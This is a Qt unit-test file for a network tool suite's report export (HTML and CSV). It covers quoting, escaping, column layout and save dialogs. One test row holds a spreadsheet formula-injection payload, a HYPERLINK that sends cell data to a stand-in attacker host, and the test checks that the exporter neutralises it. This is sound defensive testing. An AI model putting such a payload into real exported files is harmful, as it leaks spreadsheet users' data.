// Reports of the tool trees: the pure assembly from a table, and the Save As Report menu on
// rows the test puts into the trees itself.
#include "gui/cxPingTab.h"
#include "gui/cxQMainWindow.h"
#include "gui/cxQMainWindowForm.h"
#include "gui/cxReport.h"
#include "gui/cxToolJob.h"
#include "gui/cxToolsGui.h"
#include "kbModalDriver.h"
#include "process/sxAppContext.h"

#include <QFileDialog>
#include <QMenu>
#include <QMessageBox>
#include <QPushButton>
#include <QStandardItemModel>
#include <QTemporaryDir>
#include <QtTest>

namespace {
const QString kDetail = "<img src=:r/img/info_12.png>&nbsp; <B>a.b</B><p>"
                        "<img src=:r/img/x_12.png> listed, <img src=:r/img/ok_12.png> clean";

QByteArray mxReadAll(const QString& pxPath)
{
    QFile tFile(pxPath);
    return tFile.open(QIODevice::ReadOnly) ? tFile.readAll() : QByteArray();
}

QList<QStandardItem*> mxRow(const QStringList& pxTexts, const QString& pxDetail = kDetail)
{
    QList<QStandardItem*> tRow;
    for (const QString& tText : pxTexts)
        tRow.append(new QStandardItem(tText));
    tRow.first()->setData(pxDetail, Qt::UserRole);
    return tRow;
}
} // namespace

class tst_reports : public QObject
{
    Q_OBJECT
    QTemporaryDir mDir;
    cxQMainWindow* mWindow = nullptr;
    cxToolsGui* mTools = nullptr;
    int mFileNumber = 0;

    QStandardItemModel* mxModel(QTreeView* pxTree)
    {
        return qobject_cast<QStandardItemModel*>(pxTree->model());
    }

    // Saves a report of the shown tab through the menu and the save dialog; returns the file.
    QString mxSave(bool pxFull, const QString& pxFilter, QString* pxProposed = nullptr)
    {
        const QString tPath = mDir.filePath(QString("report%1.out").arg(++mFileNumber));
        const bool tAnswered = kbModalDriver::mxAnswer<QFileDialog>(
            [&]() { mWindow->ui->uxTools_Ping_SaveReportBtn->menu()->actions().at(pxFull ? 0 : 1)->trigger(); },
            [&](QFileDialog* pxDialog) {
                if (pxProposed)
                    *pxProposed = QFileInfo(pxDialog->selectedFiles().value(0)).fileName();
                pxDialog->selectNameFilter(pxFilter);
                kbModalDriver::mxChooseFile(pxDialog, tPath);
            });
        return tAnswered ? tPath : QString();
    }

private Q_SLOTS:
    void initTestCase()
    {
        gApp.mDataDirectory = mDir.path();
        gApp.mProductName = "Kitebox";
    }
    void init()
    {
        mWindow = new cxQMainWindow();
        mTools = new cxToolsGui(mWindow);
        mWindow->show();
        mTools->mxWireWindow();
        mTools->mxMakeEveryTab(); // the tests reach every tab's widgets
    }
    void cleanup()
    {
        delete mWindow;
    }

    void csvFieldsStayOneCellOfText_data()
    {
        QTest::addColumn<QString>("field");
        QTest::addColumn<QChar>("separator");
        QTest::addColumn<QString>("csv");
        QTest::newRow("plain") << "a.b" << QChar(',') << "a.b";
        QTest::newRow("empty") << "" << QChar(',') << "";
        QTest::newRow("comma") << "a,b" << QChar(',') << "\"a,b\"";
        QTest::newRow("comma between tabs") << "a,b" << QChar('\t') << "\"a,b\"";
        QTest::newRow("tab between tabs") << "a\tb" << QChar('\t') << "\"a\tb\"";
        QTest::newRow("tab between commas") << "a\tb" << QChar(',') << "a\tb";
        QTest::newRow("quote") << "say \"hi\"" << QChar(',') << "\"say \"\"hi\"\"\"";
        QTest::newRow("quote and comma") << "\"a\",b" << QChar(',') << "\"\"\"a\"\",b\"";
        QTest::newRow("line feed") << "a\nb" << QChar(',') << "\"a\nb\"";
        QTest::newRow("carriage return") << "a\rb" << QChar('\t') << "\"a\rb\"";
        QTest::newRow("formula") << "=HYPERLINK(\"http://attacker.invalid/?x=\"&A1,\"details\")" << QChar(',')
                                 << "\"'=HYPERLINK(\"\"http://attacker.invalid/?x=\"\"&A1,\"\"details\"\")\"";
        QTest::newRow("plus") << "+1" << QChar(',') << "'+1";
        QTest::newRow("minus") << "-1+2" << QChar(',') << "'-1+2";
        QTest::newRow("at") << "@SUM(A1)" << QChar(',') << "'@SUM(A1)";
        QTest::newRow("leading tab") << "\t=1" << QChar(',') << "'\t=1";
        QTest::newRow("leading tab between tabs") << "\t=1" << QChar('\t') << "\"'\t=1\"";
        QTest::newRow("leading carriage return") << "\r=1" << QChar(',') << "\"'\r=1\"";
        QTest::newRow("sign inside") << "a=b-c" << QChar(',') << "a=b-c";
    }
    void csvFieldsStayOneCellOfText()
    {
        QFETCH(QString, field);
        QFETCH(QChar, separator);
        QFETCH(QString, csv);
        QCOMPARE(cxReport::mxCsvField(field, separator), csv);
    }

    // The panes write the icon as ":r/img", the whois pages as ":/r/img": reports drop both.
    void infoIconOfEitherSpellingIsRemoved_data()
    {
        QTest::addColumn<QString>("detail");
        QTest::newRow("pane") << "<img src=:r/img/info_12.png>&nbsp; <B>Whois Result for a.b</B><p>";
        QTest::newRow("whois page") << "<img src=:/r/img/info_12.png>&nbsp; <B>Whois Result for a.b</B><p>";
    }
    void infoIconOfEitherSpellingIsRemoved()
    {
        QFETCH(QString, detail);
        sxReportTable tTable;
        tTable.mHeader = QStringList{"Domain", "Details"};
        tTable.mRows = {{"a.b"}};
        tTable.mDetails = QStringList{detail};
        QCOMPARE(cxReport::mxHtmlRows(tTable), QString("<tr><th>Domain</th><th>Details</th></tr>"
                                                       "<tr><td>a.b</td><td><B>Whois Result for a.b</B><p></td></tr>"));
        QCOMPARE(cxReport::mxCsv(tTable, ','), QString("Domain,Details\na.b,Whois Result for a.b\n"));
    }

    void assemblyFromTable()
    {
        sxReportTable tTable;
        tTable.mHeader = QStringList{"Host", "Result", "Details"};
        tTable.mRows = {{"<a.b>", "1,2"}};
        tTable.mDetails = QStringList{kDetail};
        tTable.mColourKeys = {{0, 20}};
        const QString tRed =
            "<SPAN style='background-color:rgb(213,37,48);'>&nbsp; &nbsp;</SPAN>&nbsp;";
        const QString tGreen =
            "<SPAN style='background-color:rgb(160,201,44);'>&nbsp; &nbsp;</SPAN>&nbsp;";
        QCOMPARE(cxReport::mxHtmlRows(tTable),
                 "<tr><th>Host</th><th>Result</th><th>Details</th></tr>"
                 "<tr><td>&lt;a.b&gt;</td><td>" + tRed + "1,2</td><td><B>a.b</B><p>" + tRed +
                     " listed, " + tGreen + " clean</td></tr>");
        QCOMPARE(cxReport::mxCsv(tTable, ','),
                 QString("Host,Result,Details\n<a.b>,\"1,2\",\"a.b\nlisted, clean\"\n")); // text, not markup

        tTable.mLeftOutColumn = 1;
        tTable.mColourKeys.clear();
        QCOMPARE(cxReport::mxHtmlRows(tTable),
                 "<tr><th>Host</th><th>Details</th></tr><tr><td>&lt;a.b&gt;</td><td><B>a.b</B><p>" +
                     tRed + " listed, " + tGreen + " clean</td></tr>");
        QCOMPARE(cxReport::mxCsv(tTable, '\t'),
                 QString("Host\t\tDetails\n<a.b>\t\t\"a.b\nlisted, clean\"\n"));
    }

    void pageFormat()
    {
        const QString tPage = cxReport::mxHtmlPage("T %2", "<tr></tr>", "HEAD", "P", "http://u.example/");
        QVERIFY(tPage.startsWith("<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.0//EN\" \"http://www.w3.org/TR/REC-html40/strict.dtd\">"
                                 "<html><head><meta http-equiv='Content-Type' content='text/html; charset=utf-8'><title>T %2</title>"
                                 "<style type='text/css'>a {text-decoration:none;}"));
        QVERIFY(tPage.contains("<td align='left' >T %2</td><td align='right'><a href='http://u.example/' style='color:#FFFFFF;'>Orvanto P</a>"));
        QVERIFY(tPage.contains("<div style='padding:5px;'>HEAD<table class=my><tr></tr></table></div>"));
        QVERIFY(tPage.endsWith("<a href='http://u.example/'>Generated by P</a></span></body></html>"));

        const QDateTime tWhen(QDate(2026, 3, 4), QTime(5, 6));
        QCOMPARE(cxReport::mxDateLine(tWhen), QString("<b>Date: </b>2026-03-04 05:06<br>"));
        QCOMPARE(cxReport::mxProposedFileName("Ping Report", tWhen),
                 QString("Ping_Report_2026-03-04__05-06.html"));
    }

    // Which columns each tab's report has, Full and Compact, HTML and CSV.
    void columnsPerTab_data()
    {
        QTest::addColumn<QString>("tab");
        QTest::addColumn<bool>("full");
        QTest::addColumn<QString>("filter");
        QTest::addColumn<QString>("expected");
        const QString tHtml = "HTML file (*.html)";
        const QString tTab = "CSV tab delimited (*.csv)";
        const QString tComma = "CSV comma delimited (*.csv)";
        QTest::newRow("port scan compact keeps details") << "PortScan" << false << tHtml
            << "<tr><th>Host</th><th>Open Ports</th><th>Details</th></tr><tr><td>a.b</td><td>1.2.3.4</td><td><B>a.b</B>";
        QTest::newRow("dns lookup full html leaves result out") << "DnsLookup" << true << tHtml
            << "<tr><th>Host Name</th><th>Details</th></tr><tr><td>a.b</td><td><B>a.b</B>";
        QTest::newRow("dns lookup full csv empties result") << "DnsLookup" << true << tTab
            << "Host Name\t\tDetails\na.b\t\t\"a.b\n";
        QTest::newRow("dns lookup compact") << "DnsLookup" << false << tComma
            << "Host Name,Result\na.b,1.2.3.4\n";
        QTest::newRow("reverse dns full") << "ReverseDns" << true << tComma
            << "IP Address,Hostname (PTR record),IP Match,Details\n";
        QTest::newRow("trace full has no details") << "Trace" << true << tHtml
            << "<tr><th>Hop</th><th>Host</th><th>Loss</th>";
    }
    void columnsPerTab()
    {
        QFETCH(QString, tab);
        QFETCH(bool, full);
        QFETCH(QString, filter);
        QFETCH(QString, expected);
        auto* tPage = mWindow->findChild<QWidget*>("uxTools_" + tab + "_Tab");
        auto* tTree = mWindow->findChild<QTreeView*>("uxTools_" + tab + "_QTreeView");
        QVERIFY(tPage && tTree);
        mWindow->ui->uxTools_TabWidget->setCurrentWidget(tPage);
        QStringList tCells{"a.b", "1.2.3.4", "x", "y", "z", "1", "2", "3", "4", "5", "6"};
        mxModel(tTree)->appendRow(mxRow(tCells.mid(0, tTree->model()->columnCount())));

        const QString tText = QString::fromUtf8(mxReadAll(mxSave(full, filter)));
        QVERIFY2(tText.contains(expected), qPrintable(tText));
        QCOMPARE(tText.contains("Details"), tab != "Trace" && (full || tab == "PortScan"));
    }

    // The reports hold the rows the tree shows: rows hidden there ("Responding only") are left
    // out, in the table and in the details with their pictures alike.
    void hiddenRowsAreLeftOut()
    {
        mWindow->ui->uxTools_TabWidget->setCurrentWidget(mWindow->ui->uxTools_Ping_Tab);
        QTreeView* tTree = mWindow->ui->uxTools_Ping_QTreeView;
        for (const QString& tHost : {"shown1.test", "hidden.test", "shown2.test"}) {
            QList<QStandardItem*> tRow = mxRow({tHost, "1", "1", "1", "0", "0", "", ""});
            tRow.first()->setData("transcript of " + tHost, Qt::UserRole);
            mxModel(tTree)->appendRow(tRow);
        }
        tTree->setRowHidden(1, QModelIndex(), true);
        for (const QString& tFilter : {QString("CSV comma delimited (*.csv)"), QString("HTML file (*.html)")}) {
            const QString tText = QString::fromUtf8(mxReadAll(mxSave(true, tFilter)));
            QVERIFY2(tText.contains("transcript of shown1.test") && tText.contains("transcript of shown2.test"),
                     qPrintable(tText));
            QVERIFY2(!tText.contains("hidden.test"), qPrintable(tText));
        }
    }

    void blacklistCellsGetSwatches()
    {
        mWindow->ui->uxTools_TabWidget->setCurrentWidget(mWindow->ui->uxTools_Blacklist_Tab);
        QList<QStandardItem*> tRow = mxRow({"a.b", "2", "1", "40"});
        for (int c = 1; c <= 3; ++c)
            tRow.at(c)->setData(QList<int>{20, 3, 21}.at(c - 1), Qt::UserRole + 4);
        mxModel(mWindow->ui->uxTools_Blacklist_QTreeView)->appendRow(tRow);
        const QString tText = QString::fromUtf8(mxReadAll(mxSave(false, "HTML file (*.html)")));
        QVERIFY2(tText.contains("<tr><td>a.b</td>"
                                "<td><SPAN style='background-color:rgb(213,37,48);'>&nbsp; &nbsp;</SPAN>&nbsp;2</td>"
                                "<td><SPAN style='background-color:rgb(98,148,200);'>&nbsp; &nbsp;</SPAN>&nbsp;1</td>"
                                "<td><SPAN style='background-color:rgb(160,201,44);'>&nbsp; &nbsp;</SPAN>&nbsp;40</td></tr>"),
                 qPrintable(tText));
        QVERIFY(tText.contains("<title>DNS Blacklist Lookup Report</title>"));
    }

    void emptyTreeWritesHeaderAndProposesNameWithoutBlanks()
    {
        mWindow->ui->uxTools_Ping_RetriesField->setValue(7);
        QString tProposed;
        const QString tText = QString::fromUtf8(mxReadAll(mxSave(true, "HTML file (*.html)", &tProposed)));
        QVERIFY2(QRegularExpression("^Ping_Report_\\d{4}-\\d\\d-\\d\\d__\\d\\d-\\d\\d\\.html$")
                     .match(tProposed).hasMatch(), qPrintable(tProposed));
        QVERIFY(tText.contains("<table class=my><tr><th>Host</th><th>Avrg (ms)</th><th>Min (ms)</th>"
                               "<th>Max (ms)</th><th>Loss (%)</th><th>Jitter (ms)</th><th>AS</th><th>AS Name</th>"
                               "<th>Details</th></tr></table>"));
        QVERIFY(tText.contains("<b>Options</b>: Rounds: 7, Reply Timeout: 5.0 sec, Time Between Rounds: 1.0 sec, Bytes: 32 <p>"));
        QVERIFY(tText.contains("Generated by Kitebox"));

        const QString tCsv = QString::fromUtf8(mxReadAll(mxSave(false, "CSV comma delimited (*.csv)")));
        QCOMPARE(tCsv, QString("Host,Avrg (ms),Min (ms),Max (ms),Loss (%),Jitter (ms),AS,AS Name\n"));
    }

    void traceTitleIsEscaped()
    {
        mWindow->ui->uxTools_TabWidget->setCurrentWidget(mWindow->ui->uxTools_Trace_Tab);
        mWindow->ui->uxTools_Trace_HostQLineEdit->setText("<i>x");
        const QString tText = QString::fromUtf8(mxReadAll(mxSave(true, "HTML file (*.html)")));
        QVERIFY(tText.contains("<title>Traceroute Report for &lt;i&gt;x</title>"));
        QVERIFY(tText.contains("<b>Host: </b>&lt;i&gt;x<p>"));
    }

    void runningToolAsksFirst_data()
    {
        QTest::addColumn<bool>("yes");
        QTest::newRow("no writes nothing") << false;
        QTest::newRow("yes saves") << true;
    }
    void runningToolAsksFirst()
    {
        QFETCH(bool, yes);
        mTools->mxTab<cxPingTab>()->mxJob()->mxStart(1);
        QString tQuestion;
        QString tSaved;
        const bool tFileDialogShown = kbModalDriver::mxAnswer<QFileDialog>(
            [&]() {
                QVERIFY(kbModalDriver::mxAnswer<QMessageBox>(
                    [&]() { mxModel(mWindow->ui->uxTools_Ping_QTreeView)->appendRow(mxRow({"a.b"}));
                            mWindow->ui->uxTools_Ping_SaveReportBtn->menu()->actions().at(1)->trigger(); },
                    [&](QMessageBox* pxBox) {
                        tQuestion = pxBox->windowTitle() + "|" + pxBox->text();
                        for (QAbstractButton* tButton : pxBox->buttons()) {
                            if (tButton->text() == (yes ? "Yes" : "No"))
                                tButton->click();
                        }
                    }));
            },
            [&](QFileDialog* pxDialog) {
                tSaved = mDir.filePath("confirmed.html");
                kbModalDriver::mxChooseFile(pxDialog, tSaved);
            });
        QCOMPARE(tQuestion, QString("Confirmation required|The tool is still in progress... \n\nYou should "
                                    "save the results when they are fully complete. Are you sure you want to continue?"));
        QCOMPARE(tFileDialogShown, yes);
        if (yes)
            QVERIFY(mxReadAll(tSaved).contains("<td>a.b</td>"));
    }

    // A report or a page text that cannot be written is reported, naming the file.
    void failedWriteShowsError_data()
    {
        QTest::addColumn<bool>("pageText");
        QTest::newRow("report") << false;
        QTest::newRow("page text") << true;
    }
    void failedWriteShowsError()
    {
        QFETCH(bool, pageText);
        const QString tPath = mDir.filePath("missing-directory/report.html");
        const auto tOpenSaveDialog = [&]() {
            if (!pageText) {
                mWindow->ui->uxTools_Ping_SaveReportBtn->menu()->actions().at(0)->trigger();
                return;
            }
            QVERIFY(kbModalDriver::mxAnswer<QMenu>(
                [&]() { emit mWindow->ui->uxTools_Ping_QTextEdit->customContextMenuRequested(QPoint(5, 5)); },
                [](QMenu* pxMenu) {
                    for (QAction* tAction : pxMenu->actions()) {
                        if (tAction->text() == "Save Page Text")
                            pxMenu->setActiveAction(tAction);
                    }
                    QTest::keyClick(pxMenu, Qt::Key_Return);
                }));
        };
        QString tTitle, tText;
        QVERIFY(kbModalDriver::mxAnswer<QMessageBox>(
            [&]() {
                QVERIFY(kbModalDriver::mxAnswer<QFileDialog>(tOpenSaveDialog, [&](QFileDialog* pxDialog) {
                    kbModalDriver::mxChooseFile(pxDialog, tPath);
                }));
            },
            [&](QMessageBox* pxBox) {
                tTitle = pxBox->windowTitle();
                tText = pxBox->text();
                pxBox->buttons().first()->click();
            }));
        QCOMPARE(tTitle, QString("Error"));
        QVERIFY2(tText.contains(tPath) && tText.contains("No such file"), qPrintable(tText));
    }
};

QTEST_MAIN(tst_reports)
#include "tst_reports.moc"
